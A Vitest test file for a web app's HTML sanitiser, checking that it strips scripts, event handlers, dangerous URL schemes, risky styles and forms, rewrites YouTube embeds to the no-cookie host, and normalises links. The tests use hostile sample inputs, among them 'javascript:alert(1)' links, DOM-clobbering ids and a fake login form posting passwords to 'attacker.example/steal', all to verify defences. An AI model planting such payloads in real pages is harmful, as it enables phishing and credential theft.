// @vitest-environment jsdom
import { describe, expect, it } from 'vitest'
import { HostileHtml } from './hostileHtml'
import { safeLinkUrl } from './linkRules'
import { sanitizeHtml } from './sanitizeHtml'

/**
 * Written out here instead of imported, so a change to the permissions in sanitizeHtml.ts has to
 * be made in both places.
 */
const EmbedAllow = 'accelerometer; autoplay; clipboard-write; encrypted-media; gyroscope; picture-in-picture; web-share'

/**
 * Lets the tests look at elements and attributes instead of matching strings. The holder is never
 * attached to the document.
 */
function parse(html: string): HTMLElement {
  const holder = document.createElement('div')
  holder.innerHTML = html
  return holder
}

describe('hostile content', () => {
  it.each(HostileHtml)('%s comes out inert, and stays the same when sanitised again', async (_name, html) => {
    const clean = await sanitizeHtml(html)
    const tree = parse(clean)
    // Beyond the explicitly forbidden tags, svg and math go because the configuration enables only
    // the HTML profile.
    expect(tree.querySelector('script, style, object, embed, svg, math, base, meta, link, template, noscript')).toBeNull()
    for (const element of tree.querySelectorAll('*')) {
      for (const { name, value } of element.attributes) {
        expect(name).not.toMatch(/^on/i)
        expect(name).not.toBe('srcdoc')
        // Checked on every attribute, not just href and src, and with leading spaces or capitals,
        // which browsers accept in a scheme.
        expect(value).not.toMatch(/^\s*(javascript|vbscript|data):/i)
      }
    }
    // Passes when no frame is left; a frame that survives must have been rewritten to the
    // privacy-enhanced host.
    for (const frame of tree.querySelectorAll('iframe')) {
      expect(frame.getAttribute('src')).toMatch(/^https:\/\/www\.youtube-nocookie\.com\/embed\//)
    }
    // Output fed back in must not change, so content that is cleaned more than once does not
    // drift.
    expect(await sanitizeHtml(clean)).toBe(clean)
  })
})

describe('video frames', () => {
  // Gives the frame as it comes out, or null when it was removed. The width is there to show that
  // an author's own size survives.
  const frame = async (src: string) => parse(await sanitizeHtml(`<p>a</p><iframe src="${src}" width="560"></iframe>`)).querySelector('iframe')

  // Only the video id and a start in plain digits are carried over: `start=30` stays, while
  // autoplay, the fragment, the extra path segment and `start=1m30s` are dropped.
  it.each([
    ['https://www.youtube.com/embed/dQw4w9WgXcQ?start=30&autoplay=1', 'https://www.youtube-nocookie.com/embed/dQw4w9WgXcQ?start=30'],
    ['https://youtube.com/embed/dQw4w9WgXcQ#t=5', 'https://www.youtube-nocookie.com/embed/dQw4w9WgXcQ'],
    ['https://youtube-nocookie.com/embed/a_b-C9d8E7f/extra', 'https://www.youtube-nocookie.com/embed/a_b-C9d8E7f'],
    ['https://www.youtube.com/embed/dQw4w9WgXcQ?start=1m30s', 'https://www.youtube-nocookie.com/embed/dQw4w9WgXcQ'],
  ])('%s becomes %s with the protective attributes', async (src, expected) => {
    const element = await frame(src)
    expect(element?.getAttribute('src')).toBe(expected)
    expect(element?.getAttribute('width')).toBe('560')
    expect(element?.getAttribute('loading')).toBe('lazy')
    expect(element?.getAttribute('referrerpolicy')).toBe('strict-origin-when-cross-origin')
    expect(element?.getAttribute('allow')).toBe(EmbedAllow)
    // A boolean attribute: the empty string means it is present, whereas a missing one would give
    // null.
    expect(element?.getAttribute('allowfullscreen')).toBe('')
  })

  // A video id has exactly eleven characters, hence the rows with ten and twelve. The look-alike
  // host begins with the right name but belongs to another domain, so a prefix comparison would
  // let it through.
  it.each([
    ['plain http', 'http://www.youtube.com/embed/dQw4w9WgXcQ'],
    ['a ten-character id', 'https://www.youtube.com/embed/dQw4w9WgXc'],
    ['a twelve-character id', 'https://www.youtube.com/embed/dQw4w9WgXcQQ'],
    ['another site', 'https://player.example.com/embed/dQw4w9WgXcQ'],
    ['a look-alike host', 'https://www.youtube.com.example.com/embed/dQw4w9WgXcQ'],
    ['a watch address', 'https://www.youtube.com/watch?v=dQw4w9WgXcQ'],
    ['no address', ''],
  ])('%s is removed entirely', async (_case, src) => {
    expect(await frame(src)).toBeNull()
  })

  it('carries each attribute once, however often the sanitiser runs', async () => {
    const html = '<iframe src="https://www.youtube.com/embed/dQw4w9WgXcQ"></iframe>'
    // With the final call the sanitiser runs four times on one instance. Its hook is installed
    // once and sets attributes by name, which replaces a value instead of adding a second.
    for (let i = 0; i < 3; i += 1) await sanitizeHtml(html)
    const clean = await sanitizeHtml(html)
    expect(clean.match(/allowfullscreen/g)).toHaveLength(1)
    expect(clean.match(/loading=/g)).toHaveLength(1)
  })
})

describe('links', () => {
  // Relative addresses need a leading slash, dot or hash, so a bare `word` or `example.com` is
  // refused. Accepted ones are trimmed, and web addresses take the URL standard's form: lower-case
  // scheme and host, a closing slash on a bare host, `%20` for a space.
  it.each([
    ['javascript:alert(1)', null],
    ['  /recipes  ', '/recipes'],
    ['#steps', '#steps'],
    ['./a', './a'],
    ['../b', '../b'],
    ['mailto:hello@example.com', 'mailto:hello@example.com'],
    ['HTTPS://Example.COM', 'https://example.com/'],
    ['http://example.com/a b', 'http://example.com/a%20b'],
    ['example.com', null],
    ['word', null],
    ['tel:+15551234', null],
    ['ftp://example.com/file', null],
    ['', null],
    [undefined, null],
  ])('%j gives %j', (address, expected) => {
    expect(safeLinkUrl(address)).toBe(expected)
  })

  it('keeps the text of a link whose address is refused, and writes accepted ones in standard form', async () => {
    const tree = parse(await sanitizeHtml('<a href="javascript:alert(1)">Run</a> <a href="HTTPS://Example.COM">Site</a> <a href="word">W</a>'))
    // In document order. All three links remain as elements; a refused address costs a link only
    // its href.
    const [refused, accepted, word] = tree.querySelectorAll('a')
    expect(refused?.hasAttribute('href')).toBe(false)
    expect(refused?.textContent).toBe('Run')
    expect(accepted?.getAttribute('href')).toBe('https://example.com/')
    expect(word?.hasAttribute('href')).toBe(false)
  })

  // The exact output matters here. Dropped form controls leave their text behind, so the legend,
  // option, textarea and button run together as `Sign in again`, `a`, `t` and `Go`. Among the
  // styles, `WIDTH:120px` stays as typed because nothing beside it was dropped, `50vw` goes for
  // not being in pixels, and the cell loses its width because only tables and columns may carry
  // one.
  it.each([
    [
      'a password-catching form',
      '<form action="https://attacker.example/steal" method="post"><fieldset><legend>Sign in again</legend>' +
        '<input type="password" name="password"><select><option>a</option></select><textarea>t</textarea>' +
        '<button type="submit">Go</button></fieldset></form><p>After</p>',
      'Sign in againatGo<p>After</p>',
    ],
    [
      'a full-page overlay',
      '<div style="position: fixed; inset: 0; z-index: 9999; background: white"><p style="color: red">Fake</p></div>',
      '<div><p>Fake</p></div>',
    ],
    ['ids and names that would become globals', '<a id="pwned" href="/x">x</a><img name="cookie" src="/a.jpg" alt="A">', '<a href="/x">x</a><img src="/a.jpg" alt="A">'],
    [
      'styles beside the widths of tables and columns',
      '<table style="width: 390px; position: fixed"><colgroup><col style="WIDTH:120px"><col style="width: 50vw"><col style="min-width: 25px; top: 0">' +
        '</colgroup><tbody><tr><td style="width: 100px">c</td></tr></tbody></table>',
      '<table style="width: 390px;"><colgroup><col style="WIDTH:120px"><col><col style="min-width: 25px;"></colgroup>' +
        '<tbody><tr><td>c</td></tr></tbody></table>',
    ],
  ])('drops %s', async (_case, html, expected) => {
    const clean = await sanitizeHtml(html)
    expect(clean).toBe(expected)
    expect(await sanitizeHtml(clean)).toBe(clean)
  })

  // Compared as a string, so the sample has to be written the way a browser serialises HTML:
  // double quotes, an explicit tbody and no slash closing the img.
  it('keeps ordinary formatting', async () => {
    const html =
      '<h2>Title</h2><p><strong>b</strong> <em>i</em> <a href="/recipes">r</a></p><ul><li>one</li></ul>' +
      '<table><tbody><tr><td>c</td></tr></tbody></table><pre><code class="language-js">x</code></pre><img src="/a.jpg" alt="A">'
    expect(await sanitizeHtml(html)).toBe(html)
  })
})
